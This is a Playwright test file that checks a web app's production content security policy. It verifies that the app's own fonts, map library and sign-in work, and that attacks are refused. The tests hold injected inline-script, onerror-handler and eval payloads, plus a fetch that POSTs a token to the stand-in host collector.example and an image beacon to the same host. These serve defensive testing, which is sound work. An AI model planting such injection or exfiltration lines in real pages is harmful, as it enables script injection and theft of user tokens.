// The production build's content security policy, on the build the preview server serves
// (scripts/production-preview.ts): what the app needs loads, what an injected script tries is refused.
import type { Page } from '@playwright/test';
import { test, expect, keepScreenshot } from '../fixtures';
import { seededDriver } from '../../sim/state';

interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  var __violations: Violation[] | undefined;
  var __injectedRan: string[] | undefined;
}

/** Opens the app with every refusal the page reports recorded from the first byte on. */
async function openRecorded(page: Page) {
  await page.addInitScript(() => {
    const seen: Violation[] = (globalThis.__violations = []);
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
  const reply = await page.goto('/');
  await expect(page.getByTestId('sign-in-screen')).toBeVisible();
  return reply!;
}

/** What was refused, once each: the header's policy and the meta element's both report a refusal. */
const refused = async (page: Page) => {
  const seen = await page.evaluate(() => globalThis.__violations ?? []);
  return [...new Set(seen.map((v) => `${v.directive} ${v.blocked}`))].sort();
};

/** The production build's own map library and worker, as its map engine loads them. */
async function mapChunks(page: Page) {
  const entry = await page.locator('script[type=module][src]').getAttribute('src');
  const entryCode = await (await page.request.get(entry!)).text();
  // the map adapter sits in one of the chunks the entry loads, and names the library and its worker
  for (const chunk of new Set(entryCode.match(/[\w-]+\.js/g))) {
    const code = await (await page.request.get(`/assets/${chunk}`)).text();
    const library = /maplibre-gl-[\w-]+\.js/.exec(code)?.[0];
    const worker = /maplibre-gl-worker-[\w-]+\.mjs/.exec(code)?.[0];
    if (library && worker) return { library: `/assets/${library}`, worker: `/assets/${worker}` };
  }
  throw new Error('no chunk the entry loads names the map library and its worker');
}

test.describe('the production build under its content security policy', () => {
  // the map draws with software WebGL here: slow, and slower still beside other browser tests
  test.slow();

  test('signs in, draws the map and renders its fonts with nothing refused', async ({
    page,
    offLoopback,
  }) => {
    void offLoopback;
    const reply = await openRecorded(page);
    // the app's first route has drawn over the page's still splash, which is gone
    await expect(page.locator('#boot-splash')).toHaveCount(0);
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(meta).toContain("script-src 'self';");
    // the build's settings name its own stand-in backend, and so does its policy
    expect(meta).toMatch(/connect-src 'self' http:\/\/127\.0\.0\.1:(\d+) ws:\/\/127\.0\.0\.1:\1;/);
    expect(meta).not.toContain(':8787');
    expect(reply.headers()['content-security-policy']).toBe(meta);

    const fonts = await page.evaluate(async () => {
      await document.fonts.ready;
      const faces = [...document.fonts];
      return {
        loaded: [...new Set(faces.filter((f) => f.status === 'loaded').map((f) => f.family))],
        failed: faces.filter((f) => f.status === 'error').map((f) => `${f.family} ${f.weight}`),
      };
    });
    // the text face and the brand word's face
    expect(fonts.loaded).toEqual(expect.arrayContaining(['Poppins', 'Audiowide']));
    expect(fonts.failed).toEqual([]);

    await page.getByTestId('sign-in-identifier').locator('input').fill(seededDriver.email);
    await page.getByTestId('sign-in-password').locator('input').fill(seededDriver.password);
    await page.getByTestId('sign-in-button').click();
    await expect(page.getByTestId('home-screen')).toBeVisible();

    // No screen of the production build shows the map yet; this draws one with the build's own map
    // library, stylesheet and worker, so the policy is known to let the map run.
    const chunks = await mapChunks(page);
    const drawn = await page.evaluate(async ({ library, worker }) => {
      const lib = (await import(library)) as typeof import('maplibre-gl');
      lib.setWorkerUrl(worker);
      const host = document.createElement('div');
      host.dataset['testid'] = 'policy-map';
      Object.assign(host.style, { position: 'fixed', inset: '0 0 50% 0', zIndex: '10' });
      document.body.append(host);
      const map = new lib.Map({
        container: host,
        center: [-79.38, 43.65],
        zoom: 13,
        attributionControl: false,
        style: {
          version: 8,
          sources: {
            street: {
              type: 'geojson',
              data: {
                type: 'LineString',
                coordinates: [
                  [-79.4, 43.64],
                  [-79.36, 43.66],
                ],
              },
            },
          },
          layers: [
            { id: 'ground', type: 'background', paint: { 'background-color': '#dfe6ee' } },
            {
              id: 'street',
              type: 'line',
              source: 'street',
              paint: { 'line-color': '#4a54e5', 'line-width': 8 },
            },
          ],
        },
      });
      await new Promise((resolve) => map.once('idle', resolve));
      // the line's features come back from the worker that cut its tiles
      return map.queryRenderedFeatures({ layers: ['street'] }).length;
    }, chunks);
    expect(drawn).toBeGreaterThan(0);
    await keepScreenshot(page, 'production-build-home-with-map');

    expect(await refused(page)).toEqual([]);
  });

  test('the page itself shows the splash still, its inline style let in by hash, before any script', async ({
    browser,
    baseURL,
  }) => {
    const context = await browser.newContext({ javaScriptEnabled: false, baseURL: baseURL ?? '' });
    try {
      const page = await context.newPage();
      const reply = await page.goto('/');
      expect(reply!.headers()['content-security-policy']).toMatch(/style-src 'self' 'sha256-[\w+/=]+';/);
      const look = await page.locator('#boot-splash').evaluate((el) => {
        const title = el.querySelector('span')!;
        const box = title.getBoundingClientRect();
        return {
          backdrop: getComputedStyle(el).backgroundImage.startsWith('linear-gradient'),
          position: getComputedStyle(el).position,
          title: title.textContent,
          centre: [Math.round(box.left + box.width / 2), Math.round(box.top + box.height / 2)],
        };
      });
      // a style the policy refused would leave the still unstyled: no backdrop, not centred
      expect(look).toEqual({
        backdrop: true,
        position: 'fixed',
        title: 'KAVRO',
        centre: [Math.round(page.viewportSize()!.width / 2), Math.round(page.viewportSize()!.height / 2)],
      });
    } finally {
      await context.close();
    }
  });

  test('an injected inline script, inline handler or eval does not run, and each is reported', async ({
    page,
    offLoopback,
  }) => {
    void offLoopback;
    await openRecorded(page);
    const outcome = await page.evaluate(async () => {
      const ran: string[] = (globalThis.__injectedRan = []);
      const script = document.createElement('script');
      script.textContent = 'globalThis.__injectedRan.push("script")';
      document.body.append(script);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="data:," onerror="globalThis.__injectedRan.push(\'handler\')">';
      // the inline handler, had it been let in, runs before any listener added after it
      const failed = new Promise((resolve) =>
        holder.querySelector('img')!.addEventListener('error', resolve),
      );
      document.body.append(holder);
      // a later task, so that it runs as the page's own code does, not as this test's evaluation
      const evalError = await new Promise<string>((resolve) =>
        setTimeout(() => {
          try {
            eval('globalThis.__injectedRan.push("eval")');
            resolve('');
          } catch (e) {
            resolve((e as Error).name);
          }
        }),
      );
      await failed;
      return { ran, evalError };
    });
    expect(outcome).toEqual({ ran: [], evalError: 'EvalError' });
    await expect
      .poll(() => refused(page))
      .toEqual(['script-src eval', 'script-src-attr inline', 'script-src-elem inline']);
  });

  test('a request to a host outside the policy is refused and reported', async ({ page, offLoopback }) => {
    await openRecorded(page);
    const outcomes = await page.evaluate(async () => {
      const settle = (start: (done: (how: string) => void) => void) =>
        new Promise<string>((resolve) => {
          try {
            start(resolve);
          } catch (e) {
            resolve((e as Error).name);
          }
        });
      return {
        fetch: await settle((done) => {
          fetch('https://collector.example/t', { method: 'POST', body: 'token' }).then(
            () => done('answered'),
            (e: Error) => done(e.name),
          );
        }),
        image: await settle((done) => {
          const img = new Image();
          img.onload = () => done('loaded');
          img.onerror = () => done('error');
          img.src = 'https://collector.example/p.gif';
        }),
        // loopback, but not the backend's port
        socket: await settle((done) => {
          const ws = new WebSocket('ws://127.0.0.1:9/');
          ws.onopen = () => done('open');
          ws.onerror = () => done('error');
        }),
      };
    });
    expect(outcomes).toEqual({
      fetch: 'TypeError',
      image: 'error',
      socket: expect.stringMatching(/error|SecurityError/),
    });
    await expect
      .poll(() => refused(page))
      .toEqual([
        'connect-src https://collector.example/t',
        'connect-src ws://127.0.0.1:9/',
        'img-src https://collector.example/p.gif',
      ]);
    // refused in the page: none of them reached the network
    expect(offLoopback).toEqual([]);
  });
});
